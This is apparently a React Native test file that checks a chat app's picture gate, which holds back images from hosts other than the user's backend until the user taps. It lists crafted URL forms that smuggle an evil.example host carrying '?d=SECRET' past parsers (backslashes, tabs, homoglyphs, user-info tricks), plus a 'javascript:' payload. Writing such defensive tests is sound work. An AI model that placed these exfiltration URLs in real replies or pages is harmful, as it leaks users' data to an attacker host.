import { QueryClient, QueryClientProvider } from '@tanstack/react-query';
import { fireEvent, screen } from '@testing-library/react-native';
import { URL as BrowserURL } from 'node:url';
import type { ReactElement } from 'react';
import { Image } from 'react-native';

import { Markdown } from '@/chat/markdown/Markdown';
import { imagesIn } from '@/chat/tools/toolFormat';
import { PIMBRA_API_BASE } from '@/core/buildConfig';
import type { ChatMessage } from '@/core/chat/chatRecords';
import { splitRefs } from '@/core/chat/historyFolding';
import { useConnections } from '@/core/connections';
import { useSettings } from '@/foundation/settings';
import { renderWithKit } from '@/foundation/ui/renderWithKit';

import { AssistantMessage } from './AssistantMessage';
import { PictureGate } from './PictureGate';
import { pictureVerdict, usePictureConsent } from './pictureGate';
import { RemoteImage } from './RemoteImage';
import { UserMessage } from './UserMessage';

const BACKEND = 'http://10.0.0.2:9119';
const CLOUD = new BrowserURL(PIMBRA_API_BASE).host;

beforeEach(() => {
  useSettings.setState({ language: 'en' });
  useConnections.setState({ connections: [{ id: 'home', name: 'Home', baseUrl: BACKEND, authMode: 'token', profile: null }], activeId: 'home' });
  usePictureConsent.setState({ allowed: new Set() });
});

// Written forms that a browser or Android's HTTP stack reads otherwise than a pattern does.
const HOSTILE: readonly [string, string][] = [
  ['a backslash before a user name', `https://evil.example\\@${CLOUD}/p.png?d=SECRET`],
  ['two backslashes', 'https:\\\\evil.example/p.png?d=SECRET'],
  ['a slash and a backslash', 'https:/\\evil.example/p.png?d=SECRET'],
  ['no slashes', 'https:evil.example/p.png?d=SECRET'],
  ['three slashes', 'https:///evil.example/p.png?d=SECRET'],
  ['a tab in the scheme', 'h\tttps://evil.example/p.png?d=SECRET'],
  ['a line break in the host', 'https://evil.exa\nmple/p.png?d=SECRET'],
  ['a carriage return in the scheme', 'ht\rtps://evil.example/p.png'],
  ['the cloud as a user name', `https://${CLOUD}@evil.example/p.png?d=SECRET`],
  ['the cloud as user and password', `https://${CLOUD}:443@evil.example/p.png`],
  ['a leading blank', ' https://evil.example/p.png'],
  ['full-width letters', 'https://ｅｖｉｌ.example/p.png?d=SECRET'],
  ['a full-width letter in the cloud host', `https://${CLOUD.slice(0, -1)}ｍ/p.png`],
  ['an ideographic full stop', `https://${CLOUD}。evil.example/p.png`],
  ['a soft hyphen', 'https://evil.ex\u00adample/p.png'],
  ['a Cyrillic letter', 'https://аpple.com/p.png'],
  ['a percent-encoded dot', 'https://evil%2Eexample/p.png'],
  ['the cloud host as a subdomain', `https://${CLOUD}.evil.example/p.png`],
  ['another port of the backend', 'http://10.0.0.2:9120/p.png'],
  ['https on the backend port', 'https://10.0.0.2:9119/p.png'],
  ['a port of the cloud', `https://${CLOUD}:8443/p.png`],
  ['an IPv6 host', 'http://[::ffff:10.0.0.2]:9119/p.png'],
  ['a hexadecimal IPv4 host', 'http://0x0a.0.0.2:9120/p.png'],
  ['a scheme-relative address', '//evil.example/p.png'],
  ['a scheme-relative address with a backslash', '/\\evil.example/p.png'],
  ['a tab after the first slash', '/\t/evil.example/p.png'],
  ['another scheme', `ftp://${CLOUD}/p.png`],
  ['a local file', 'file:///storage/p.png'],
];

describe('which pictures load on sight', () => {
  it.each<[string, string | null, PictureVerdict]>([
    [`https://evil.example\\@${CLOUD}/p.png?d=SECRET`, BACKEND, { kind: 'outside', host: 'evil.example', uri: `https://evil.example/@${CLOUD}/p.png?d=SECRET` }],
    ['https:\\\\evil.example/p.png', BACKEND, { kind: 'outside', host: 'evil.example', uri: 'https://evil.example/p.png' }],
    ['https:evil.example/p.png', BACKEND, { kind: 'outside', host: 'evil.example', uri: 'https://evil.example/p.png' }],
    ['h\tttps://evil.example/p.png', BACKEND, { kind: 'outside', host: 'evil.example', uri: 'https://evil.example/p.png' }],
    ['HTTPS://Evil.Example:8443/p.png', BACKEND, { kind: 'outside', host: 'evil.example:8443', uri: 'https://evil.example:8443/p.png' }],
    [`https://user:pw@${CLOUD}/p.png`, BACKEND, { kind: 'own', uri: `https://${CLOUD}/p.png` }],
    [`https://${CLOUD}\\@evil.example/p.png`, BACKEND, { kind: 'own', uri: `https://${CLOUD}/@evil.example/p.png` }],
    ['http://[::1]:9119/p.png', 'http://[0:0::1]:9119', { kind: 'own', uri: 'http://[::1]:9119/p.png' }],
    ['http://[::2]:9119/p.png', 'http://[::1]:9119', { kind: 'outside', host: '[::2]:9119', uri: 'http://[::2]:9119/p.png' }],
    ['https://xn--pple-43d.com/p.png', BACKEND, { kind: 'outside', host: 'xn--pple-43d.com', uri: 'https://xn--pple-43d.com/p.png' }],
    ['https://аpple.com/p.png', BACKEND, { kind: 'unreadable' }],
    ['http://10.0.0.2:9119/api/media/p.png', BACKEND, { kind: 'own', uri: 'http://10.0.0.2:9119/api/media/p.png' }],
    ['HTTP://10.0.0.2:9119/p.png', `${BACKEND}/`, { kind: 'own', uri: 'http://10.0.0.2:9119/p.png' }],
    ['https://host/p.png', 'https://host:443', { kind: 'own', uri: 'https://host/p.png' }],
    ['https://cdn.example/p.png', null, { kind: 'outside', host: 'cdn.example', uri: 'https://cdn.example/p.png' }],
    ['data:image/png;base64,iVBORw0KGgo=', BACKEND, { kind: 'own', uri: 'data:image/png;base64,iVBORw0KGgo=' }],
    ['/home/me/p.png', BACKEND, { kind: 'unreadable' }],
    ['//evil.example/p.png', BACKEND, { kind: 'unreadable' }],
    ['file:///storage/p.png', BACKEND, { kind: 'unreadable' }],
    ['javascript:alert(1)', BACKEND, { kind: 'unreadable' }],
  ])('%s with the backend %s', (src, base, verdict) => {
    expect(pictureVerdict(src, base)).toEqual(verdict);
  });

  it('takes a path as the backend’s only where the caller asks the backend for it', () => {
    expect(pictureVerdict('/home/me/p.png', BACKEND, true)).toEqual({ kind: 'own', uri: '/home/me/p.png' });
    expect(pictureVerdict('/\\evil.example/p.png', BACKEND, true)).toEqual({ kind: 'unreadable' });
  });
});

type PictureVerdict = ReturnType<typeof pictureVerdict>;

const message = (extra: Partial<ChatMessage>): ChatMessage => ({ id: 'm', role: 'assistant', parts: [], at: 0, ...extra });

// Every way a picture reaches the screen, from what the backend or a reply hands over.
const PATHS: readonly [string, (src: string) => ReactElement][] = [
  ['a reply', (src) => <Markdown text={`![leak](<${src}>) and ![leak](${src})`} />],
  ['tool output', (src) => <>{imagesIn({ output: src }).map((s) => <RemoteImage key={s} src={s} />)}</>],
  ['an @image: reference', (src) => <UserMessage message={message({ role: 'user', ...splitRefs(`@image:${src}\nlook`), parts: [{ kind: 'text', text: 'look' }] })} />],
  ['a generated image', (src) => <AssistantMessage message={message({ images: [src] })} streaming={false} />],
  ['a file preview', (src) => <PictureGate src={src}>{(uri) => <Image source={{ uri }} />}</PictureGate>],
];

const nextTap = () => screen.queryAllByRole('button', { name: /^Load picture, / })[0];
const drawn = () => screen.UNSAFE_queryAllByType(Image).map((i) => (i.props.source as { uri: string }).uri);

/** The origin a browser fetches a drawn address from; inline data has none. */
const fetchedFrom = (uri: string) => (uri.startsWith('data:') ? null : new BrowserURL(uri).origin);
const OWN = new Set([new BrowserURL(BACKEND).origin, new BrowserURL(PIMBRA_API_BASE).origin]);

describe.each(PATHS)('a picture in %s', (_path, view) => {
  it.each(HOSTILE)('with %s reaches no other host before a tap, and then only the host it named', (_form, src) => {
    renderWithKit(<QueryClientProvider client={new QueryClient()}>{view(src)}</QueryClientProvider>);
    expect(drawn().filter((uri) => !OWN.has(fetchedFrom(uri) ?? [...OWN][0]!))).toEqual([]);
    for (let taps = 0, tap = nextTap(); tap !== undefined; tap = nextTap(), taps += 1) {
      expect(taps).toBeLessThan(4);
      const named = String(tap.props.accessibilityLabel).replace('Load picture, ', '');
      const before = new Set(drawn());
      fireEvent.press(tap);
      const added = drawn().filter((uri) => !before.has(uri));
      expect(added.length).toBeGreaterThan(0);
      for (const uri of added) expect(new BrowserURL(uri).host).toBe(named);
    }
  });
});

describe('a picture from outside', () => {
  it.each([
    ['in a reply', () => <Markdown text={'![leak](https://evil.example/p.png?d=SECRET) and ![own](http://10.0.0.2:9119/ok.png)'} />],
    ['in tool output', () => <>{['https://evil.example/p.png?d=SECRET', 'http://10.0.0.2:9119/ok.png'].map((src) => <RemoteImage key={src} src={src} />)}</>],
  ])('%s is fetched only after the tap, and the backend’s own at once', (_where, View) => {
    renderWithKit(
      <QueryClientProvider client={new QueryClient()}>
        <View />
      </QueryClientProvider>,
    );
    expect(drawn()).toEqual(['http://10.0.0.2:9119/ok.png']);
    fireEvent.press(screen.getByRole('button', { name: 'Load picture, evil.example' }));
    expect(drawn()).toContain('https://evil.example/p.png?d=SECRET');
    expect(screen.queryByRole('button', { name: /Load picture/ })).toBeNull();
  });

  it('with no host that can be read is never fetched, and says so', () => {
    renderWithKit(<PictureGate src="https://ｅｖｉｌ.example/p.png">{(uri) => <Image source={{ uri }} />}</PictureGate>);
    expect(drawn()).toEqual([]);
    expect(screen.getByRole('image', { name: 'Picture not shown' })).toBeTruthy();
    expect(screen.queryByRole('button')).toBeNull();
  });

  it('the phone’s own photo on its way out is drawn from its local address', () => {
    usePictureConsent.getState().allow('file:///data/cache/photo.jpg');
    renderWithKit(
      <QueryClientProvider client={new QueryClient()}>
        <RemoteImage src="file:///data/cache/photo.jpg" />
      </QueryClientProvider>,
    );
    expect(drawn()).toEqual(['file:///data/cache/photo.jpg']);
  });
});
